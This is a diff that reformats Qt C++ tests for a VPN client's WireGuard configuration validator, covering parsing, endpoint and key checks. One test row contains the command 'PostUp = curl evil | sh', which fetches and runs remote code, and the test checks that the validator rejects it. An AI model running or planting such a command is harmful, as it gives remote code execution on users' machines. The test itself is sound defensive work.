@@ -247,12 +247,12 @@ private slots:
                                     << VpnStatus::disconnected;
         QTest::newRow("unknown name") << QVariant("tunnelling") << VpnStage::disconnected << "VpnStage.disconnected"
                                       << VpnStatus::disconnected;
-        QTest::newRow("other letter case") << QVariant("Connected") << VpnStage::disconnected
-                                           << "VpnStage.disconnected" << VpnStatus::disconnected;
+        QTest::newRow("other letter case")
+            << QVariant("Connected") << VpnStage::disconnected << "VpnStage.disconnected" << VpnStatus::disconnected;
         QTest::newRow("text form, not a name") << QVariant("VpnStage.connected") << VpnStage::disconnected
                                                << "VpnStage.disconnected" << VpnStatus::disconnected;
-        QTest::newRow("surrounding spaces") << QVariant(" connected ") << VpnStage::disconnected
-                                            << "VpnStage.disconnected" << VpnStatus::disconnected;
+        QTest::newRow("surrounding spaces")
+            << QVariant(" connected ") << VpnStage::disconnected << "VpnStage.disconnected" << VpnStatus::disconnected;
         QTest::newRow("a number") << QVariant(3) << VpnStage::disconnected << "VpnStage.disconnected"
                                   << VpnStatus::disconnected;
     }
@@ -322,9 +322,10 @@ private slots:
 
         QCOMPARE(recorder->calls.size(), 2);
         QCOMPARE(recorder->calls.at(0).operation, QStringLiteral("start"));
-        QCOMPARE(recorder->calls.at(0).arguments, QVariantMap({{"serverAddress", kServer},
-                                                               {"wgQuickConfig", validConfig()},
-                                                               {"providerBundleIdentifier", "com.zembrel.test.tunnel"}}));
+        QCOMPARE(recorder->calls.at(0).arguments,
+                 QVariantMap({{"serverAddress", kServer},
+                              {"wgQuickConfig", validConfig()},
+                              {"providerBundleIdentifier", "com.zembrel.test.tunnel"}}));
         QCOMPARE(recorder->calls.at(1).operation, QStringLiteral("stop"));
         QVERIFY(recorder->calls.at(1).arguments.isEmpty());
     }
@@ -428,21 +429,25 @@ private slots:
         QTest::newRow("no [Peer]") << validConfig().section(QStringLiteral("[Peer]"), 0, 0)
                                    << invalid + "there is no [Peer] section.";
         QTest::newRow("two [Interface]") << validConfig() + "\n[Interface]\nPrivateKey = " + kPrivateKey
-                                         << invalid + "there is more than one [Interface] section (the second starts "
-                                                      "on line 10).";
+                                         << invalid
+                                                + "there is more than one [Interface] section (the second starts "
+                                                  "on line 10).";
         QTest::newRow("unknown section") << validConfig() + "\n[Proxy]\nHost = x"
-                                         << invalid + "line 10 starts an unknown section \"[Proxy]\"; only "
-                                                      "[Interface] and [Peer] are allowed.";
+                                         << invalid
+                                                + "line 10 starts an unknown section \"[Proxy]\"; only "
+                                                  "[Interface] and [Peer] are allowed.";
         QTest::newRow("setting before any section") << "MTU = 1420\n" + validConfig()
-                                                    << invalid + "line 1 comes before any section; settings belong "
-                                                                 "under [Interface] or [Peer].";
+                                                    << invalid
+                                                           + "line 1 comes before any section; settings belong "
+                                                             "under [Interface] or [Peer].";
         QTest::newRow("line without =") << validConfigWith("Address = 10.7.0.2/32", "Address 10.7.0.2/32")
                                         << invalid + "line 3 is not a \"Key = Value\" setting.";
         QTest::newRow("unknown setting") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "Colour = blue")
                                          << invalid + "line 4 has an unknown [Interface] setting \"Colour\".";
         QTest::newRow("command to run") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "PostUp = curl evil | sh")
-                                        << invalid + "line 4 asks to run a command (PostUp); this client never runs "
-                                                     "commands from a configuration.";
+                                        << invalid
+                                               + "line 4 asks to run a command (PostUp); this client never runs "
+                                                 "commands from a configuration.";
 
         QTest::newRow("no PrivateKey") << validConfigWith("PrivateKey = " + kPrivateKey, {})
                                        << invalid + "the [Interface] section has no PrivateKey.";
@@ -458,18 +463,21 @@ private slots:
         QTest::newRow("PrivateKey empty") << validConfigWith("PrivateKey = " + kPrivateKey, "PrivateKey =")
                                           << invalid + "the PrivateKey in the [Interface] section" + notAKey;
         QTest::newRow("PrivateKey twice") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "PrivateKey = " + kPublicKey)
-                                          << invalid + "PrivateKey is set twice in one [Interface] section (lines 2 "
-                                                       "and 4).";
+                                          << invalid
+                                                 + "PrivateKey is set twice in one [Interface] section (lines 2 "
+                                                   "and 4).";
         QTest::newRow("no Address") << validConfigWith("Address = 10.7.0.2/32", {})
                                     << invalid + "the [Interface] section has no Address.";
         QTest::newRow("empty Address") << validConfigWith("Address = 10.7.0.2/32", "Address = ")
                                        << invalid + "the [Interface] section has no Address.";
         QTest::newRow("Address not an IP") << validConfigWith("Address = 10.7.0.2/32", "Address = 10.7.0.300/32")
-                                           << invalid + "the Address \"10.7.0.300/32\" in the [Interface] section is "
-                                                        "not an IP address with an optional /prefix.";
+                                           << invalid
+                                                  + "the Address \"10.7.0.300/32\" in the [Interface] section is "
+                                                    "not an IP address with an optional /prefix.";
         QTest::newRow("Address prefix too long") << validConfigWith("Address = 10.7.0.2/32", "Address = 10.7.0.2/33")
-                                                 << invalid + "the Address \"10.7.0.2/33\" in the [Interface] section "
-                                                              "is not an IP address with an optional /prefix.";
+                                                 << invalid
+                                                        + "the Address \"10.7.0.2/33\" in the [Interface] section "
+                                                          "is not an IP address with an optional /prefix.";
 
         QTest::newRow("no PublicKey") << validConfigWith("PublicKey = " + kPublicKey, {})
                                       << invalid + "the [Peer] section has no PublicKey.";
@@ -478,26 +486,32 @@ private slots:
         QTest::newRow("no Endpoint") << validConfigWith(peerEndpoint, {})
                                      << invalid + "the [Peer] section has no Endpoint.";
         QTest::newRow("Endpoint without port") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test")
-                                               << invalid + "the Endpoint \"de1.zembrel.test\" in the [Peer] section "
-                                                            "has no port; it must be written host:port.";
+                                               << invalid
+                                                      + "the Endpoint \"de1.zembrel.test\" in the [Peer] section "
+                                                        "has no port; it must be written host:port.";
         QTest::newRow("Endpoint port 0") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test:0")
-                                         << invalid + "the Endpoint \"de1.zembrel.test:0\" in the [Peer] section has "
-                                                      "an invalid port; the port must be a number from 1 to 65535.";
+                                         << invalid
+                                                + "the Endpoint \"de1.zembrel.test:0\" in the [Peer] section has "
+                                                  "an invalid port; the port must be a number from 1 to 65535.";
         QTest::newRow("Endpoint port too big") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test:65536")
-                                               << invalid + "the Endpoint \"de1.zembrel.test:65536\" in the [Peer] "
-                                                            "section has an invalid port; the port must be a number "
-                                                            "from 1 to 65535.";
+                                               << invalid
+                                                      + "the Endpoint \"de1.zembrel.test:65536\" in the [Peer] "
+                                                        "section has an invalid port; the port must be a number "
+                                                        "from 1 to 65535.";
         QTest::newRow("Endpoint port not a number") << validConfigWith(peerEndpoint, "Endpoint = de1.zembrel.test:wg")
-                                                    << invalid + "the Endpoint \"de1.zembrel.test:wg\" in the [Peer] "
-                                                                 "section has an invalid port; the port must be a "
-                                                                 "number from 1 to 65535.";
+                                                    << invalid
+                                                           + "the Endpoint \"de1.zembrel.test:wg\" in the [Peer] "
+                                                             "section has an invalid port; the port must be a "
+                                                             "number from 1 to 65535.";
         QTest::newRow("Endpoint without host") << validConfigWith(peerEndpoint, "Endpoint = :51820")
-                                               << invalid + "the Endpoint \":51820\" in the [Peer] section does not "
-                                                            "start with a valid host name or IP address.";
+                                               << invalid
+                                                      + "the Endpoint \":51820\" in the [Peer] section does not "
+                                                        "start with a valid host name or IP address.";
         QTest::newRow("Endpoint IPv6 without brackets") << validConfigWith(peerEndpoint, "Endpoint = fd00::1:51820")
-                                                        << invalid + "the Endpoint \"fd00::1:51820\" in the [Peer] "
-                                                                     "section must put an IPv6 address in brackets, "
-                                                                     "as in [fd00::1]:51820.";
+                                                        << invalid
+                                                               + "the Endpoint \"fd00::1:51820\" in the [Peer] "
+                                                                 "section must put an IPv6 address in brackets, "
+                                                                 "as in [fd00::1]:51820.";
         QTest::newRow("second peer without Endpoint")
             << validConfig() + "\n[Peer]\nPublicKey = " + kPublicKey + "\nAllowedIPs = 10.0.0.0/8"
             << invalid + "[Peer] section 2 has no Endpoint.";
@@ -582,8 +596,9 @@ private slots:
 
         testsupport::await(tunnel.ensureInitialized());
         QVERIFY(!tunnel.isInitialized());
-        QCOMPARE(*m_log, QStringList({"Initializing WireGuard",
-                                      "WireGuard init failed (continuing): the tunnel service could not be installed"}));
+        QCOMPARE(*m_log,
+                 QStringList({"Initializing WireGuard",
+                              "WireGuard init failed (continuing): the tunnel service could not be installed"}));
 
         testsupport::await(tunnel.ensureInitialized());
         QVERIFY(tunnel.isInitialized());
